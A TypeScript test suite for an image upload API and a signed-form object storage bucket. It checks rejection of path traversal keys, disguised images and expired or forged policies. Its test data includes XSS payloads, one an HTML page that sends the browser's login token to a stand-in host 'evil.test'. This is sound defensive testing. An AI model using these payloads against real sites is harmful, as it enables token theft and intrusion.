// Image uploads through the service and form uploads to the object-storage bucket.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import fs from 'node:fs';
import path from 'node:path';
import zlib from 'node:zlib';
import { testService, type TestService } from '../test/helpers';
import { gifOf, imageFile, jpegOf, multipart, pngBytes, pngOf, policyText, postObject, uploadImage, webpOf } from '../test/forms';
import { signPolicy } from './storage/ossPolicy';
import { imageInfoOf } from './storage/images';
import { createUploadPolicy, objectKey, uploadFields } from '../../src/pages/release/kit/ossPolicy';

let t: TestService;
let token: string;

beforeAll(async () => {
  t = await testService({ uploadMaxBytes: 1024, ossMaxBytes: 64 * 1024 });
  token = await t.login();
});
afterAll(() => t.close());

describe('image upload', () => {
  it('stores a png under a random name and serves it back', async () => {
    const { status, body } = await uploadImage(t, token, imageFile(pngBytes, '../../evil.png'));
    expect(status).toBe(200);
    expect(body.code).toBe(200);
    expect(body.url1).toMatch(/^\/files\/uploads\/[0-9a-f]{32}\.png$/);
    expect(body.url).toBe(t.service.deps.origin() + body.url1);
    const served = await t.service.app.inject({ method: 'GET', url: body.url1! });
    expect(served.statusCode).toBe(200);
    expect(served.rawPayload.equals(pngBytes)).toBe(true);
  });

  it.each([
    ['jpeg', jpegOf(), 'jpg'],
    ['gif', gifOf(), 'gif'],
    ['webp', webpOf(), 'webp'],
  ])('accepts a %s picture by its content', async (_kind, content, extension) => {
    const { body } = await uploadImage(t, token, imageFile(content, 'photo.png'));
    expect(body.code).toBe(200);
    expect(body.url1!.endsWith('.' + extension)).toBe(true);
    const served = await t.service.app.inject({ method: 'GET', url: body.url1! });
    expect(served.headers['x-content-type-options']).toBe('nosniff');
    expect(served.headers['content-security-policy']).toBe('sandbox');
  });

  it('answers 202 without a valid token', async () => {
    for (const missing of ['', 'not-a-token']) {
      const { status, body } = await uploadImage(t, missing);
      expect(status).toBe(200);
      expect(body).toEqual({ code: 202, msg: '登录已过期，请重新登录' });
    }
  });

  it.each([
    ['text named .png', imageFile(Buffer.from('hello, not an image'), 'a.png', 'image/png'), '只能上传'],
    ['svg', imageFile(Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'), 'a.svg', 'image/svg+xml'), '只能上传'],
    ['png signature followed by script', imageFile(Buffer.concat([pngBytes.subarray(0, 8), Buffer.from('<script>alert(document.cookie)</script>')])), '只能上传'],
    ['png with script after its end', imageFile(Buffer.concat([pngBytes, Buffer.from('<script>alert(1)</script>')])), '只能上传'],
    ['jpeg signature followed by script', imageFile(Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.from('<script>alert(1)</script>')])), '只能上传'],
    ['oversized png', imageFile(Buffer.concat([pngBytes, Buffer.alloc(2048)])), '图片不能超过'],
    ['file under another field name', { ...imageFile(), name: 'image' }, '请选择'],
  ])('refuses a %s', async (_case, file, msg) => {
    const { status, body } = await uploadImage(t, token, file);
    expect(status).toBe(200);
    expect(body.code).toBe(400);
    expect(body.msg).toContain(msg);
  });

  it('refuses a request that is not a form upload', async () => {
    const response = await t.service.app.inject({
      method: 'POST',
      url: '/index.php/api/index/upload',
      payload: { file: 'x' },
      headers: { token },
    });
    expect(response.json()).toMatchObject({ code: 400 });
  });
});

describe('image content', () => {
  it.each([
    ['png', pngOf(7, 3), { kind: 'png', width: 7, height: 3 }],
    ['jpeg', jpegOf(640, 480), { kind: 'jpg', width: 640, height: 480 }],
    ['gif', gifOf(16, 9), { kind: 'gif', width: 16, height: 9 }],
    ['webp', webpOf(300, 200), { kind: 'webp', width: 300, height: 200 }],
  ])('reads the size of a %s', (_kind, content, info) => {
    expect(imageInfoOf(content)).toEqual(info);
  });

  const flipped = (content: Buffer, at: number) => Buffer.from(content.map((byte, i) => (i === at ? byte ^ 0xff : byte)));
  it.each([
    ['a png with a broken checksum', flipped(pngOf(), 20)],
    ['a png without its end chunk', pngOf().subarray(0, pngOf().length - 12)],
    ['a png of no width', pngOf(0, 1)],
    ['a png wider than any picture', pngOf(20000, 1)],
    ['a jpeg whose scan comes before its frame', Buffer.from([0xff, 0xd8, 0xff, 0xda, 0, 2, 0xff, 0xd9])],
    ['a jpeg cut inside its frame header', jpegOf().subarray(0, 8)],
    ['a gif without its trailer', gifOf().subarray(0, gifOf().length - 1)],
    ['a gif of no height', gifOf(4, 0)],
    ['a webp with bytes after its container', Buffer.concat([webpOf(), Buffer.from('<script>')])],
    ['a webp with an unknown first chunk', Buffer.from(webpOf().toString('latin1').replace('VP8L', 'ABCD'), 'latin1')],
    ['a zlib stream', zlib.deflateSync(Buffer.from('not a picture'))],
  ])('refuses %s', (_case, content) => {
    expect(imageInfoOf(content)).toBeNull();
  });
});

const videoBytes = Buffer.from(Array.from({ length: 4000 }, (_, i) => i % 251));

/** What waits in the bucket's incoming folder: nothing, once an upload has been answered. */
const incoming = () => fs.readdirSync(path.join(t.service.config.filesDir, '.oss-incoming'));

describe('object storage', () => {
  it('stores an object signed with the key pair and serves it with ranges', async () => {
    const key = 'uploads/20260105/170000000000012345.mp4';
    const stored = await postObject(t, { key, content: videoBytes });
    expect(stored.statusCode).toBe(200);
    expect(stored.body).toBe('');

    const whole = await t.service.app.inject({ method: 'GET', url: '/oss/' + key });
    expect(whole.statusCode).toBe(200);
    expect(whole.headers['content-type']).toBe('video/mp4');
    expect(whole.headers['accept-ranges']).toBe('bytes');
    expect(whole.rawPayload.equals(videoBytes)).toBe(true);

    const part = await t.service.app.inject({ method: 'GET', url: '/oss/' + key, headers: { range: 'bytes=0-99' } });
    expect(part.statusCode).toBe(206);
    expect(part.headers['content-range']).toBe(`bytes 0-99/${videoBytes.length}`);
    expect(part.rawPayload.equals(videoBytes.subarray(0, 100))).toBe(true);
  });

  it.each([
    ['webm', 'video/webm'],
    ['mov', 'video/quicktime'],
  ])('serves .%s objects with their video type', async (extension, type) => {
    const key = `uploads/20260105/clip.${extension}`;
    expect((await postObject(t, { key, content: videoBytes })).statusCode).toBe(200);
    const served = await t.service.app.inject({ method: 'GET', url: '/oss/' + key, headers: { range: 'bytes=100-' } });
    expect(served.statusCode).toBe(206);
    expect(served.headers['content-type']).toBe(type);
  });

  describe('the form the app builds', () => {
    /** The app's form fields in its order, then the picked file, as the browser sends them. */
    const appForm = (builtAt: number, type = 'video/webm') => {
      const { config } = t.service;
      const key = objectKey(new Date(), () => Math.random());
      const fields = uploadFields(key, createUploadPolicy(config.ossAccessKeySecret, builtAt), config.ossAccessKeyId);
      const form = multipart([...Object.entries(fields), { name: 'file', filename: 'sample-1.webm', type, content: videoBytes }]);
      return { key, form };
    };

    it('is stored under its key with the 200 it asks for, and plays back', async () => {
      const { key, form } = appForm(Date.now());
      const reply = await t.service.app.inject({ method: 'POST', url: '/oss', ...form });
      expect(reply.statusCode).toBe(200);
      const served = await t.service.app.inject({ method: 'GET', url: '/oss/' + key, headers: { range: 'bytes=0-9' } });
      expect(served.statusCode).toBe(206);
    });

    it.each([
      ['built more than an hour ago (expired)', () => appForm(Date.now() - 3600_000 - 1000), 403, 'AccessDenied'],
      ['declaring a file that is no video or picture', () => appForm(Date.now(), 'text/html'), 400, 'InvalidArgument'],
    ])('is refused when %s', async (_case, build, status, code) => {
      const { key, form } = build();
      const reply = await t.service.app.inject({ method: 'POST', url: '/oss', ...form });
      expect(reply.statusCode).toBe(status);
      expect(reply.body).toContain(`<Code>${code}</Code>`);
      expect((await t.service.app.inject({ method: 'GET', url: '/oss/' + key })).statusCode).toBe(404);
    });
  });

  it.each([
    ['a policy that expires in 23 hours', 'uploads/20260105/day-long.mp4', () => policyText(new Date(Date.now() + 23 * 3600_000))],
    ['a leap day folder', 'uploads/20280229/leap.mp4', () => policyText(new Date(Date.now() + 3600_000))],
    ['the last day of a year', 'uploads/20261231/eve.mp4', () => policyText(new Date(Date.now() + 3600_000))],
  ])('stores an object under %s', async (_case, key, policy) => {
    expect((await postObject(t, { key, content: videoBytes, policy: policy() })).statusCode).toBe(200);
    expect((await t.service.app.inject({ method: 'GET', url: '/oss/' + key })).statusCode).toBe(200);
  });

  it('answers 204 unless the form asks for 200', async () => {
    const reply = await postObject(t, { key: 'uploads/20260105/quiet.mp4', content: videoBytes, successStatus: '' });
    expect(reply.statusCode).toBe(204);
  });

  const hourAgo = () => new Date(Date.now() - 3600_000);
  const hourAhead = () => new Date(Date.now() + 3600_000);

  it.each([
    ['a wrong signature', () => ({ secret: 'not-the-secret' }), 403, 'SignatureDoesNotMatch'],
    ['a wrong key id', () => ({ accessKeyId: 'someone-else' }), 403, 'InvalidAccessKeyId'],
    ['an expired policy', () => ({ policy: policyText(hourAgo()) }), 403, 'AccessDenied'],
    ['a policy that expires more than a day ahead', () => ({ policy: policyText(new Date(Date.now() + 24 * 3600_000 + 60_000)) }), 403, 'AccessDenied'],
    ['a policy that expires in ten years', () => ({ policy: policyText(new Date(Date.now() + 3650 * 24 * 3600_000)) }), 403, 'AccessDenied'],
    ['a file beyond the content-length-range', () => ({ policy: policyText(hourAhead(), 1000) }), 400, 'EntityTooLarge'],
    ['a file beyond the bucket limit', () => ({ content: Buffer.alloc(70 * 1024) }), 400, 'EntityTooLarge'],
    ['a key with ".."', () => ({ key: 'uploads/../../escape.mp4' }), 400, 'InvalidObjectName'],
    ['an absolute key', () => ({ key: '/etc/escape.mp4' }), 400, 'InvalidObjectName'],
    ['a key with a backslash', () => ({ key: 'uploads\\..\\escape.mp4' }), 400, 'InvalidObjectName'],
    ['a policy that is not Base64 JSON', () => ({ policy: Buffer.from('not json').toString('base64') }), 400, 'InvalidPolicyDocument'],
    [
      'a key outside the policy prefix',
      () => ({ policy: policyText(hourAhead(), 943718400, [['starts-with', '$key', 'videos/']]) }),
      403,
      'AccessDenied',
    ],
  ])('refuses %s', async (name, change, status, code) => {
    const key = `uploads/20260105/refused-${name.replace(/\W+/g, '-')}.mp4`;
    const reply = await postObject(t, { key, content: videoBytes, ...change() });
    expect(reply.statusCode).toBe(status);
    expect(reply.headers['content-type']).toContain('application/xml');
    expect(reply.body).toContain(`<Code>${code}</Code>`);
    const after = await t.service.app.inject({ method: 'GET', url: '/oss/' + key });
    expect(after.statusCode).toBe(404);
    expect(incoming()).toEqual([]);
  });

  it('refuses a form without its fields or without a file', async () => {
    const policy = policyText(new Date(Date.now() + 3600_000));
    const signature = signPolicy(policy, t.service.config.ossAccessKeySecret);
    const noKey = multipart([
      ['policy', policy],
      ['OSSAccessKeyId', t.service.config.ossAccessKeyId],
      ['signature', signature],
      { name: 'file', filename: 'v.mp4', type: 'video/mp4', content: videoBytes },
    ]);
    const noFile = multipart([
      ['key', 'uploads/x/nofile.mp4'],
      ['policy', policy],
      ['OSSAccessKeyId', t.service.config.ossAccessKeyId],
      ['signature', signature],
    ]);
    for (const form of [noKey, noFile]) {
      const reply = await t.service.app.inject({ method: 'POST', url: '/oss', ...form });
      expect(reply.statusCode).toBe(400);
      expect(reply.body).toContain('<Error>');
    }
  });
});

describe('what the bucket stores', () => {
  const page = Buffer.from('<!doctype html><script>fetch("//evil.test/?t=" + localStorage.getItem("token"))</script>');

  it.each([
    ['an html page', 'uploads/20260105/page.html', 'text/html', 403, 'AccessDenied'],
    ['an html page under a video name', 'uploads/20260105/page.mp4', 'text/html', 400, 'InvalidArgument'],
    ['an svg picture', 'uploads/20260105/picture.svg', 'image/svg+xml', 403, 'AccessDenied'],
    ['a file of no declared type', 'uploads/20260105/clip.mp4', 'application/octet-stream', 400, 'InvalidArgument'],
    ['a key outside uploads/', 'videos/20260105/clip.mp4', 'video/mp4', 403, 'AccessDenied'],
    ['a key without its date folder', 'uploads/clip.mp4', 'video/mp4', 403, 'AccessDenied'],
    ['a date folder that is no date', 'uploads/99999999/clip.mp4', 'video/mp4', 403, 'AccessDenied'],
    ['the 30th of February', 'uploads/20260230/clip.mp4', 'video/mp4', 403, 'AccessDenied'],
    ['the 29th of February of a common year', 'uploads/21000229/clip.mp4', 'video/mp4', 403, 'AccessDenied'],
    ['month 13', 'uploads/20261301/clip.mp4', 'video/mp4', 403, 'AccessDenied'],
    ['day 0', 'uploads/20260100/clip.mp4', 'video/mp4', 403, 'AccessDenied'],
    ['year 0', 'uploads/00000101/clip.mp4', 'video/mp4', 403, 'AccessDenied'],
    ['a key in a folder of a folder', 'uploads/20260105/more/clip.mp4', 'video/mp4', 403, 'AccessDenied'],
    ['a bare key', 'a/b', 'video/mp4', 403, 'AccessDenied'],
    ['a bare key below it', 'a/b/c', 'video/mp4', 403, 'AccessDenied'],
  ])('refuses %s', async (_case, key, type, status, code) => {
    const reply = await postObject(t, { key, content: page, type });
    expect(reply.statusCode).toBe(status);
    expect(reply.headers['content-type']).toContain('application/xml');
    expect(reply.body).toContain(`<Code>${code}</Code>`);
    expect(incoming()).toEqual([]);
    for (const url of ['/oss/' + key, '/files/oss/' + key]) {
      const served = await t.service.app.inject({ method: 'GET', url });
      expect(served.statusCode).toBe(404);
      expect(served.headers['x-content-type-options']).toBe('nosniff');
      expect(served.headers['content-security-policy']).toBe('sandbox');
    }
  });

  it('takes a picture declared by the form as an image type', async () => {
    const reply = await postObject(t, { key: 'uploads/20260105/cover.png', content: pngBytes, type: 'image/png' });
    expect(reply.statusCode).toBe(200);
    const served = await t.service.app.inject({ method: 'GET', url: '/oss/uploads/20260105/cover.png' });
    expect(served.headers['content-type']).toBe('image/png');
  });

  it('never replaces a stored object', async () => {
    const key = 'uploads/20260106/170000000000054321.mp4';
    expect((await postObject(t, { key, content: videoBytes })).statusCode).toBe(200);
    const again = await postObject(t, { key, content: page });
    expect(again.statusCode).toBe(409);
    expect(again.body).toContain('<Code>FileAlreadyExists</Code>');
    expect(incoming()).toEqual([]);
    const served = await t.service.app.inject({ method: 'GET', url: '/oss/' + key });
    expect(served.rawPayload.equals(videoBytes)).toBe(true);
  });

  it.each([
    ['a folder', 'uploads/20260107/folder.mp4', (target: string) => fs.mkdirSync(target, { recursive: true })],
    [
      'a file where its date folder goes',
      'uploads/20260108/clip.mp4',
      (target: string) => fs.writeFileSync(path.dirname(target), 'taken'),
    ],
  ])('refuses a key whose place is taken by %s, in the bucket error form', async (_case, key, occupy) => {
    occupy(path.join(t.service.config.filesDir, 'oss', key));
    const reply = await postObject(t, { key, content: videoBytes });
    expect(reply.statusCode).toBe(409);
    expect(reply.headers['content-type']).toContain('application/xml');
    expect(reply.body).toContain('<Code>FileAlreadyExists</Code>');
    expect(incoming()).toEqual([]);
  });

  it('keeps nothing of an upload whose body breaks off', async () => {
    const { payload, headers } = multipart([
      ['key', 'uploads/20260105/broken.mp4'],
      ['policy', policyText(new Date(Date.now() + 3600_000))],
      ['OSSAccessKeyId', t.service.config.ossAccessKeyId],
      ['signature', signPolicy(policyText(new Date(Date.now() + 3600_000)), t.service.config.ossAccessKeySecret)],
      { name: 'file', filename: 'v.mp4', type: 'video/mp4', content: videoBytes },
    ]);
    const cut = payload.subarray(0, payload.length - 1000);
    const reply = await t.service.app.inject({ method: 'POST', url: '/oss', payload: cut, headers });
    expect(reply.statusCode).toBe(400);
    expect(reply.body).toContain('<Error>');
    expect(incoming()).toEqual([]);
    expect((await t.service.app.inject({ method: 'GET', url: '/oss/uploads/20260105/broken.mp4' })).statusCode).toBe(404);
  });

  it('serves an object that is not a video or a picture only as a download', async () => {
    // An object left by an older bucket that stored any key.
    const file = path.join(t.service.config.filesDir, 'oss', 'uploads', '20260109', 'page.html');
    fs.mkdirSync(path.dirname(file), { recursive: true });
    fs.writeFileSync(file, page);
    const served = await t.service.app.inject({ method: 'GET', url: '/oss/uploads/20260109/page.html' });
    expect(served.statusCode).toBe(200);
    expect(served.headers).toMatchObject({
      'content-type': 'application/octet-stream',
      'content-disposition': 'attachment',
      'x-content-type-options': 'nosniff',
      'content-security-policy': 'sandbox',
    });
  });
});

describe('the incoming folder', () => {
  it('is emptied when the service starts', async () => {
    const filesDir = t.service.config.filesDir;
    const leftover = path.join(filesDir, '.oss-incoming', 'leftover-of-a-stopped-upload');
    fs.writeFileSync(leftover, Buffer.alloc(1024));
    const again = await testService({ filesDir });
    try {
      expect(fs.readdirSync(path.join(filesDir, '.oss-incoming'))).toEqual([]);
    } finally {
      await again.close();
    }
  });
});

describe('object storage over HTTP', () => {
  it('takes browser-style form uploads and plays objects back in ranges', async () => {
    const { startServer } = await import('../app');
    const server = await startServer({ dataFile: ':memory:', quiet: true, reviewSeconds: -1, port: 0, ossMaxBytes: 64 * 1024 });
    try {
      const { config } = server.service;
      const policy = policyText(new Date(Date.now() + 3600_000), 32 * 1024);
      const form = (content: Buffer) => {
        const data = new FormData();
        data.append('key', 'uploads/20260105/http.mp4');
        data.append('policy', policy);
        data.append('OSSAccessKeyId', config.ossAccessKeyId);
        data.append('signature', signPolicy(policy, config.ossAccessKeySecret));
        data.append('success_action_status', '200');
        data.append('file', new Blob([new Uint8Array(content)], { type: 'video/mp4' }), 'http.mp4');
        return data;
      };
      const tooLarge = await fetch(server.url + '/oss', { method: 'POST', body: form(Buffer.alloc(48 * 1024)) });
      expect(tooLarge.status).toBe(400);
      expect(await tooLarge.text()).toContain('EntityTooLarge');

      const guest = new FormData();
      guest.append('file', new Blob([new Uint8Array(pngBytes)], { type: 'image/png' }), 'a.png');
      const refused = await fetch(server.url + '/index.php/api/index/upload', { method: 'POST', body: guest, headers: { token: '' } });
      expect(await refused.json()).toEqual({ code: 202, msg: '登录已过期，请重新登录' });

      const stored = await fetch(server.url + '/oss', { method: 'POST', body: form(videoBytes) });
      expect(stored.status).toBe(200);
      const part = await fetch(server.url + '/oss/uploads/20260105/http.mp4', { headers: { range: 'bytes=100-199' } });
      expect(part.status).toBe(206);
      expect(Buffer.from(await part.arrayBuffer()).equals(videoBytes.subarray(100, 200))).toBe(true);
    } finally {
      await server.close();
    }
  });
});
